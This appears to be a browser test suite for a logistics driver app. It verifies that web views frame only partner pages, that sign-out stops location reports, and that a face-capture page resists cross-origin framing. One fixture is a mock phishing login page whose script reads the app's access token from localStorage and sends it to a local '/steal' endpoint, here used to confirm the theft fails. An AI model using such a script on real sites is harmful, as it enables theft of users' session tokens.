/*
 * Drives the app in a browser to check which pages its web view frames, that a login ending in any
 * of three ways stops the position reports, and that the face-capture page refuses to be framed
 * from another origin. One browser environment serves the whole file, so the tests that sign in
 * first reset the demo data and then open the app with a chosen storage. A small second HTTP
 * server plays the outside site. Whatever its page could read comes back as a request and lands in
 * `stolen`, which the first test examines.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import type { Locator } from 'playwright-core'
import { startBrowserEnv, type BrowserEnv } from './harness'

/**
 * Set in beforeAll, so the helpers read it inside their functions; at module load it is still
 * undefined.
 */
let env: BrowserEnv
/** An outside site on another loopback port: a login form that tries to read the app's storage. */
let outside: Server
let outsideUrl = ''
/** What the outside page managed to read, as it reported it back. */
const stolen: string[] = []

/**
 * Each read has its own try, so one that throws doesn't stop the final fetch. As a top-level
 * window the page is its own parent, and both reads give null: the report is `[null,null]`. Framed
 * by another origin, the second read would throw and the report would hold one entry.
 */
const OUTSIDE_PAGE = `<!doctype html><meta charset="utf-8"><title>登录</title>
<form action="/steal" method="post"><input name="phone" placeholder="手机号"><input name="password" type="password"><button>登录</button></form>
<script>
  var got = [];
  try { got.push(localStorage.getItem('tovrin:Access-Token')); } catch (e) {}
  try { got.push(parent.localStorage.getItem('tovrin:Access-Token')); } catch (e) {}
  fetch('/steal?what=' + encodeURIComponent(JSON.stringify(got)));
</script>`

beforeAll(async () => {
  env = await startBrowserEnv()
  outside = createServer((req, res) => {
    if (req.url?.startsWith('/frames-face')) {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
      return res.end(`<!doctype html><iframe id="face" src="${env.baseUrl}/hybrid/html/local.html#%7B%22token%22%3A%22t%22%7D"></iframe>`)
    }
    // Keeps the JSON text after `what=`. The answer is the login page again, but the page's fetch
    // doesn't run it, so one load reports once.
    if (req.url?.startsWith('/steal')) stolen.push(decodeURIComponent(req.url.split('what=')[1] ?? ''))
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
    res.end(OUTSIDE_PAGE)
  })
  // Port 0 lets the system choose a free port; address() can tell it only once the server listens,
  // hence the wait before the next line.
  await new Promise<void>((r) => outside.listen(0, '127.0.0.1', r))
  outsideUrl = `http://127.0.0.1:${(outside.address() as AddressInfo).port}/login.html`
})
afterAll(async () => {
  await env?.close()
  await new Promise((r) => outside?.close(r))
})

/**
 * Decoded, because a web view route carries its target address percent-encoded.
 */
const hash = () => decodeURIComponent(new URL(env.page.url()).hash)
const showing = () => env.page.locator('section.page-frame:visible')
const visible = (l: Locator, timeout = 10000) => l.first().waitFor({ state: 'visible', timeout })

async function signedIn(route?: string) {
  await env.demo('reset', { body: {} })
  const { token, userInfo } = await env.demo('token', { body: { phone: '13800000000' } })
  await env.open(route, { 'Access-Token': token, login_user_info: userInfo })
  return token as string
}

/**
 * The target may hold its own `#` or `?`, as in the own-origin test, so it is encoded to stay one
 * parameter of the route.
 */
const webviewOf = (url: string) => '/pages-people/people/webview?url=' + encodeURIComponent(url)

describe('web views frame only partners', () => {
  it('an outside login page set through the route opens in the system browser, never under the app title bar', async () => {
    // The array outlives a test and the loop below checks each entry, so it starts empty.
    stolen.length = 0
    // Registered before the app opens: the window appears during the launch and a later wait could
    // miss it.
    const popup = env.context.waitForEvent('page')
    await signedIn(webviewOf(outsideUrl))
    const opened = await popup
    await expect.poll(() => opened.url()).toBe(outsideUrl)
    await visible(showing().getByText('页面已在浏览器中打开'))
    expect(await env.page.locator('iframe.web-view-frame').count()).toBe(0)
    await env.screenshot('web-view-outside')
    // In its own browsing context the page reads nothing of the app's.
    await expect.poll(() => stolen.length).toBeGreaterThan(0)
    for (const s of stolen) expect(JSON.parse(s)).toEqual([null, null])
    await opened.close()
  })

  it("a page of the app's own origin is refused: no frame, no window", async () => {
    let popups = 0
    const count = () => void popups++
    env.context.on('page', count)
    await signedIn(webviewOf(`${env.baseUrl}/#/pages/home/home4`))
    await expect.poll(hash, { timeout: 15000 }).toMatch(/^#\/pages-people\/people\/webview/)
    await visible(showing().getByText('该页面不能在App内打开'))
    expect(await env.page.locator('iframe.web-view-frame').count()).toBe(0)
    // The refusal text was awaited first, so a window opened before it has already been counted.
    env.context.off('page', count)
    expect(popups).toBe(0)
  })

  it('a partner page is framed with only its own features and a sandbox that its windows keep', async () => {
    const partnerUrl = env.baseUrl.replace('127.0.0.1', 'localhost') + '/partner/rescue.html'
    await signedIn(webviewOf(partnerUrl))
    const frame = showing().locator('iframe.web-view-frame')
    await visible(frame)
    expect(await frame.getAttribute('src')).toBe(partnerUrl)
    expect(await frame.getAttribute('allow')).toBe(`geolocation ${new URL(partnerUrl).origin}`)
    expect(await frame.getAttribute('sandbox')).not.toContain('escape-sandbox')
  })
})

describe('one sign-out', () => {
  // Counts only position posts of type '2'; others sent to the same path are left out.
  const reports = async () => (await env.demo<{ body?: { type?: string } }[]>('requests?path=api/wlhy/driver/shipping/dingwei&method=POST')).filter((r) => r.body?.type === '2').length
  // The prefix `tovrin:` is seven characters long, so `tovrin:driver` comes back as `driver`.
  const stored = () => env.page.evaluate(() => Object.keys(localStorage).filter((k) => k.startsWith('tovrin:')).map((k) => k.slice(7)).sort())

  /** Signed in with a waybill in transit: the launch starts the reporter, on the page's clock. */
  async function onTrip() {
    await env.demo('reset', { body: {} })
    const { token, userInfo } = await env.demo('token', { body: { phone: '13800000000' } })
    // Installed before the app opens, so that the reporter's timer is created on the controlled
    // clock and runFor can drive it.
    await env.page.clock.install()
    await env.open(undefined, {
      'Access-Token': token,
      login_user_info: userInfo,
      'wlhy-Set-Cookie': 'demo-cookie',
      CAR_USER_INFO: { id: 'd1', idcard: '410102198803152716' },
      driver: { id: 'd1' },
      yd_item_xq: { id: 'w1' },
      qyUrl: 'https://sign.example/x',
      gktp: 'sign.png',
      cfg: [],
      shoujihao: '13800000000',
    })
    await expect.poll(hash, { timeout: 15000 }).toBe('#/pages/home/home')
    // Proves that the reporter runs before a test stops it; otherwise a silent app would pass
    // noMoreReports.
    await expect.poll(reports, { timeout: 10000 }).toBeGreaterThanOrEqual(1)
  }

  async function toSettings() {
    await showing().locator('[data-test="tab-bar"]').getByText('我的', { exact: true }).tap()
    await expect.poll(hash).toBe('#/pages/home/home4')
    await showing().getByText('设置中心').tap()
    await expect.poll(hash).toBe('#/pages-people/people/people')
  }

  /** No report goes out over two more minutes of the page's clock. */
  async function noMoreReports() {
    const after = await reports()
    // At one report per 30 seconds, 120 seconds would bring four. The 300 ms after it are real
    // time, for a request already sent to reach the log.
    await env.page.clock.runFor(120_000)
    await env.page.waitForTimeout(300)
    expect(await reports()).toBe(after)
  }

  it('logout during a trip stops every report and leaves nothing of the account', async () => {
    await onTrip()
    await toSettings()
    await showing().getByText('退出登录').tap()
    await env.page.locator('.modal-host').getByRole('button', { name: '确定' }).tap()
    await expect.poll(hash, { timeout: 10000 }).toBe('#/pages/login/login')
    await noMoreReports()
    // Filtering down to the nine account keys makes a failure name the ones left behind. The tenth
    // key seeded by onTrip, `shoujihao`, must survive.
    expect((await stored()).filter((k) => ['Access-Token', 'login_user_info', 'wlhy-Set-Cookie', 'CAR_USER_INFO', 'driver', 'yd_item_xq', 'qyUrl', 'gktp', 'cfg'].includes(k))).toEqual([])
    expect(await stored()).toContain('shoujihao')
  })

  it('account deletion signs out alike and says honestly what it did', async () => {
    await onTrip()
    await toSettings()
    await showing().getByText('注销账号').tap()
    await env.page.locator('.modal-host').getByRole('button', { name: '确认注销' }).tap()
    await expect.poll(hash, { timeout: 10000 }).toBe('#/pages/login/login')
    const dialog = env.page.locator('.van-dialog:visible')
    await visible(dialog.getByText('本机账号数据已清除'))
    await visible(dialog.getByText(/平台账号的注销需通过客服办理，客服电话：400-860-1234/))
    expect(await env.page.getByText('账号注销成功').count()).toBe(0)
    await env.screenshot('account-deleted')
    await dialog.getByRole('button', { name: '确定' }).tap()
    await noMoreReports()
    expect(await stored()).not.toContain('CAR_USER_INFO')
  })

  it('an expired login during a trip stops the reports too', async () => {
    await onTrip()
    // From here each report is answered with 401, so the next one, within 30 seconds of page time,
    // is what ends the login.
    await env.demo('override', { body: { method: 'POST', path: 'api/wlhy/driver/shipping/dingwei', status: 401, body: { success: false, message: 'Token失效，请重新登录!', code: 401 } } })
    await env.page.clock.runFor(30_000)
    await expect.poll(async () => (await stored()).includes('Access-Token'), { timeout: 10000 }).toBe(false)
    // Lifted before counting, so a reporter that still ran would get ordinary answers.
    await env.demo('override', { method: 'DELETE' })
    await noMoreReports()
  })
})

describe('face-capture page', () => {
  it('an outside site cannot frame it', async () => {
    const page = await env.context.newPage()
    await page.goto(outsideUrl.replace('/login.html', '/frames-face'))
    const face = () => page.frames().find((f) => f !== page.mainFrame())
    // Chromium puts an error document in a frame it refuses to show. Until the frame exists the
    // value is an empty string, which keeps the poll going.
    await expect.poll(() => face()?.url() ?? '', { timeout: 10000 }).toMatch(/^chrome-error:/)
    await page.close()
  })
})
